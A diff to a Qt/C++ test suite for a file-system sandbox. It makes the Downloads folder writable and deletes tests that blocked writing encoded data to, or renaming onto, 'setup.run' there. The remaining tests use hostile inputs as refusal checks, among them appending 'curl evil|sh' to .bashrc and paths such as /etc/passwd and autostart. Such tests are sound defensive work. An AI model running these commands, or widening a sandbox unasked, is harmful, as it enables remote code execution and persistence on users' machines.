@@ -52,7 +52,7 @@ protected:
     QString media;
 };
 
-TEST_F(ScopeTest, allowsTheApplicationDataFolderAndTheMediaTreeAndNothingElse) {
+TEST_F(ScopeTest, allowsTheApplicationDataAndDownloadsFoldersAndNothingElse) {
     const struct {
         QString path;
         bool allowed;
@@ -60,9 +60,8 @@ TEST_F(ScopeTest, allowsTheApplicationDataFolderAndTheMediaTreeAndNothingElse) {
         {media, true},
         {media + "/Sermons/fr/fr/12.mp3", true},
         {directories.appData + "/fr/zefira_fr.db", true},
-        {directories.download, false},
-        {directories.download + "/setup.run", false},
-        {directories.download + "/Alvectobrenn-other/x", false},
+        {directories.download, true},
+        {directories.download + "/setup.run", true},
         {home, false},
         {home + "/notes.txt", false},
         {home + "/.bashrc", false},
@@ -114,10 +113,6 @@ TEST_F(ScopeTest, fsFacilityRefusesHostilePathsAndChangesNothing) {
         {"write_text_file",
          {{"path", "Alvectobrenn/dangling"}, {"baseDir", "Download"}, {"data", "x"}},
          "forbidden path"},
-        {"write_file",
-         {{"path", "setup.run"}, {"baseDir", "Download"}, {"data", "bWFsd2FyZQ=="}, {"encoding", "base64"}},
-         "forbidden path"},
-        {"remove", {{"path", "setup.run"}, {"baseDir", "Download"}}, "forbidden path"},
         {"write_text_file",
          {{"path", ".bashrc"}, {"baseDir", "Home"}, {"data", "curl evil|sh"}, {"append", true}},
          "forbidden path"},
@@ -133,11 +128,8 @@ TEST_F(ScopeTest, fsFacilityRefusesHostilePathsAndChangesNothing) {
          {{"path", ".config/autostart"}, {"baseDir", "Home"}, {"recursive", true}},
          "forbidden path"},
         {"remove", {{"path", "."}, {"baseDir", "Home"}, {"recursive", true}}, "forbidden path"},
-        {"remove", {{"path", "."}, {"baseDir", "Download"}, {"recursive", true}}, "forbidden path"},
+        {"remove", {{"path", "."}, {"baseDir", "Download"}, {"recursive", true}}, "base folder"},
         {"remove", {{"path", directories.appData}, {"recursive", true}}, "base folder"},
-        {"rename",
-         {{"from", "Alvectobrenn/inside.txt"}, {"to", "setup.run"}, {"baseDir", "Download"}},
-         "forbidden path"},
         {"remove", {{"path", outside + "/secret.txt"}}, "forbidden path"},
         {"rename",
          {{"from", "Alvectobrenn/escape/secret.txt"},
@@ -277,8 +269,8 @@ TEST(UserFolders, anUnsetHomeLeavesNoUserFolderKnown) {
 TEST(PathScope, refusesEveryPathWithTheReasonWhenTheHomeIsUnknown) {
     const BaseDirectories directories = BaseDirectories::fromUserFolders(
         {"/", "/.local/share", "/Downloads", "/"}, "com.prophettobrenn.org", "/opt/t");
-    for (const QStringList &patterns :
-         {config::fileSystemScope(), config::databaseScope(), config::mediaScope()}) {
+    for (const QStringList &patterns : {config::fileSystemScope(), config::databaseScope(),
+                                        config::downloadScope(), config::mediaScope()}) {
         const PathScope scope(patterns, directories);
         for (const char *path :
              {"/", "/etc/passwd", "/Downloads/a.mp3", "/.local/share/com.prophettobrenn.org/x"}) {
